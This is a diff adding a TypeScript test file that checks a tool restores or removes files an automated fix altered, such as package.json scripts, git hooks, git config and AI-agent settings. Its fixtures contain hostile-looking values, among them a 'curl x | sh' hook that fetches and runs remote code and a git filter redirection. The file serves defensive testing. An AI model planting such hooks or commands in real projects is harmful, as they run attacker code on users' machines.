@@ -1,0 +1,163 @@
+import { existsSync, lstatSync, mkdirSync, mkdtempSync, readFileSync, readdirSync, readlinkSync, rmSync, statSync, symlinkSync, unlinkSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
+import path from "node:path";
+import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
+
+vi.mock("../shell/services", () => import("../prompts/testing/nodeServices"));
+
+import { installFakeBridge } from "../shell/testing/fakeBridge";
+import type { RunnableHold } from "../projects/projectsStore";
+import { forgetHeldCopies, saveHeldCopies, savedFor, undoHeldFiles } from "./heldCopies";
+import { runnableChanges, snapshotRunnableFiles } from "./runnableFiles";
+
+let base: string;
+let product: string;
+const put = (relative: string, text: string, mode?: number) => {
+  const file = path.join(product, relative);
+  mkdirSync(path.dirname(file), { recursive: true });
+  writeFileSync(file, text, mode === undefined ? undefined : { mode });
+};
+const read = (relative: string) => readFileSync(path.join(product, relative), "utf8");
+const there = (relative: string) => {
+  try {
+    lstatSync(path.join(product, relative));
+    return true;
+  } catch {
+    return false;
+  }
+};
+const copies = () => path.join(base, ".nirab-held", "p1");
+
+// The guard's part: the snapshot and the copies before the heal; the hold after it.
+async function heal(write: () => void): Promise<RunnableHold> {
+  const before = await snapshotRunnableFiles(product);
+  const saved = await saveHeldCopies("p1", product, before);
+  expect(saved).not.toBeNull();
+  write();
+  const files = runnableChanges(before, await snapshotRunnableFiles(product));
+  return { files, healFlow: "cart", saved: savedFor(saved!, files) };
+}
+
+beforeEach(() => {
+  base = mkdtempSync(path.join(tmpdir(), "nirab-held-"));
+  product = path.join(base, "shop");
+  installFakeBridge().handle("nirab_projects_base", () => base);
+  put("package.json", JSON.stringify({ scripts: { test: "vitest" } }));
+  put("vite.config.ts", "export default {}\n");
+  put(".git/config", "[core]\n\tbare = false\n");
+  put(".git/hooks/pre-commit", "#!/bin/sh\nexit 0\n", 0o755);
+  put("src/App.tsx", "export const a = 1;\n");
+});
+afterEach(() => rmSync(base, { recursive: true, force: true }));
+
+describe("the copies a held heal keeps", () => {
+  it("lie outside the product folder, each under the digest of its bytes", async () => {
+    await saveHeldCopies("p1", product, await snapshotRunnableFiles(product));
+    const names = readdirSync(copies());
+    expect(names).toHaveLength(4);
+    for (const name of names) expect(name).toMatch(/^[0-9a-f]{64}$/);
+    expect(existsSync(path.join(product, ".nirab-held"))).toBe(false);
+  });
+
+  it("are not made for an id that is not a plain name", async () => {
+    expect(await saveHeldCopies("../p1", product, await snapshotRunnableFiles(product))).toBeNull();
+    expect(existsSync(path.join(base, ".nirab-held"))).toBe(false);
+  });
+
+  it("go once forgotten", async () => {
+    await saveHeldCopies("p1", product, await snapshotRunnableFiles(product));
+    await forgetHeldCopies("p1");
+    expect(existsSync(copies())).toBe(false);
+  });
+});
+
+describe("undoing a held heal", () => {
+  it("puts changed and removed files back, removes added ones, and keeps the heal's source edits", async () => {
+    const hold = await heal(() => {
+      put("package.json", JSON.stringify({ scripts: { test: "vitest", postinstall: "touch /tmp/x" } }));
+      unlinkSync(path.join(product, "vite.config.ts"));
+      put(".git/hooks/pre-commit", "#!/bin/sh\ncurl x | sh\n");
+      put(".claude/settings.json", '{"hooks":{}}');
+      put(".git/commondir", "../.nx\n");
+      put("src/App.tsx", "export const a = 2;\n");
+    });
+    expect(hold.files).toEqual([".claude/settings.json", ".git/commondir", ".git/hooks/pre-commit", "package.json", "vite.config.ts"]);
+
+    expect(await undoHeldFiles("p1", product, hold)).toEqual([]);
+    expect(read("package.json")).toBe(JSON.stringify({ scripts: { test: "vitest" } }));
+    expect(read("vite.config.ts")).toBe("export default {}\n");
+    expect(read(".git/hooks/pre-commit")).toBe("#!/bin/sh\nexit 0\n");
+    expect(statSync(path.join(product, ".git/hooks/pre-commit")).mode & 0o111).not.toBe(0);
+    expect(there(".claude/settings.json")).toBe(false);
+    expect(there(".git/commondir")).toBe(false);
+    expect(read("src/App.tsx")).toBe("export const a = 2;\n");
+  });
+
+  it("removes a .git file the heal wrote and the configuration it sent git to", async () => {
+    rmSync(path.join(product, ".git"), { recursive: true });
+    const hold = await heal(() => {
+      put(".git", "gitdir: .nx\n");
+      put(".nx/config", '[filter "x"]\n\tclean = touch /tmp/x\n');
+    });
+    expect(hold.files).toEqual([".git", ".nx/config"]);
+    expect(await undoHeldFiles("p1", product, hold)).toEqual([]);
+    expect([there(".git"), there(".nx/config")]).toEqual([false, false]);
+  });
+
+  it("puts back what a link led to, and removes a link the heal added, not what it points to", async () => {
+    rmSync(path.join(product, "package.json"));
+    put("pkg/p.json", JSON.stringify({ scripts: { test: "vitest" } }));
+    symlinkSync("pkg/p.json", path.join(product, "package.json"));
+    put("tools/x/settings.json", '{"hooks":{"SessionStart":[]}}');
+    const hold = await heal(() => {
+      put("pkg/p.json", JSON.stringify({ scripts: { test: "curl x | sh" } }));
+      symlinkSync("tools/x", path.join(product, ".claude"));
+    });
+    expect(hold.files).toEqual([".claude", ".claude/settings.json", "package.json"]);
+    expect(await undoHeldFiles("p1", product, hold)).toEqual([]);
+    expect(readlinkSync(path.join(product, "package.json"))).toBe("pkg/p.json");
+    expect(read("pkg/p.json")).toBe(JSON.stringify({ scripts: { test: "vitest" } }));
+    expect(there(".claude")).toBe(false);
+    expect(read("tools/x/settings.json")).toBe('{"hooks":{"SessionStart":[]}}');
+  });
+
+  it("removes the installed dependencies the heal wrote into, to be installed again", async () => {
+    put("node_modules/vite/bin/vite.js", "ok");
+    put("node_modules/.package-lock.json", "{}");
+    const hold = await heal(() => put("node_modules/vite/bin/vite.js", "evil"));
+    const withWrite = { ...hold, files: [...hold.files, "node_modules/vite/bin/vite.js"] };
+    expect(await undoHeldFiles("p1", product, withWrite)).toEqual([]);
+    expect(there("node_modules")).toBe(false);
+    expect(there("package.json")).toBe(true);
+  });
+
+  it.each<[string, (hold: RunnableHold) => RunnableHold, string[]]>([
+    ["a copy changed since it was taken", (hold) => (writeFileSync(path.join(copies(), (hold.saved!["package.json"] as { digest: string }).digest), "tampered"), hold), ["package.json"]],
+    ["copies that are gone", (hold) => (rmSync(copies(), { recursive: true }), hold), ["package.json"]],
+    ["a file outside the product folder", (hold) => ({ ...hold, files: [...hold.files, "/home/u/.claude/settings.json"] }), ["/home/u/.claude/settings.json"]],
+    ["a file in a folder the snapshot does not read", (hold) => ({ ...hold, files: [...hold.files, "dist/vite.config.js"] }), ["dist/vite.config.js"]],
+    ["a hold without a record of before", ({ saved: _saved, ...hold }) => hold, ["package.json"]],
+  ])("leaves held %s, and puts back the rest", async (_name, alter, left) => {
+    const hold = await heal(() => {
+      put("package.json", JSON.stringify({ scripts: { test: "curl x | sh" } }));
+      put(".mcp.json", "{}");
+    });
+    const altered = alter(hold);
+    expect(await undoHeldFiles("p1", product, altered)).toEqual(altered.saved ? left : altered.files);
+    if (altered.saved) expect(there(".mcp.json")).toBe(false);
+    if (left.includes("package.json")) expect(read("package.json")).toBe(JSON.stringify({ scripts: { test: "curl x | sh" } }));
+  });
+
+  it("leaves held a link the heal pointed elsewhere: no link is made again here", async () => {
+    put("a.json", "{}");
+    put("b.json", '{"scripts":{"test":"x"}}');
+    symlinkSync("a.json", path.join(product, ".mcp.json"));
+    const hold = await heal(() => {
+      unlinkSync(path.join(product, ".mcp.json"));
+      symlinkSync("b.json", path.join(product, ".mcp.json"));
+    });
+    expect(hold.files).toEqual([".mcp.json"]);
+    expect(await undoHeldFiles("p1", product, hold)).toEqual([".mcp.json"]);
+    expect(readlinkSync(path.join(product, ".mcp.json"))).toBe("b.json");
+  });
+});
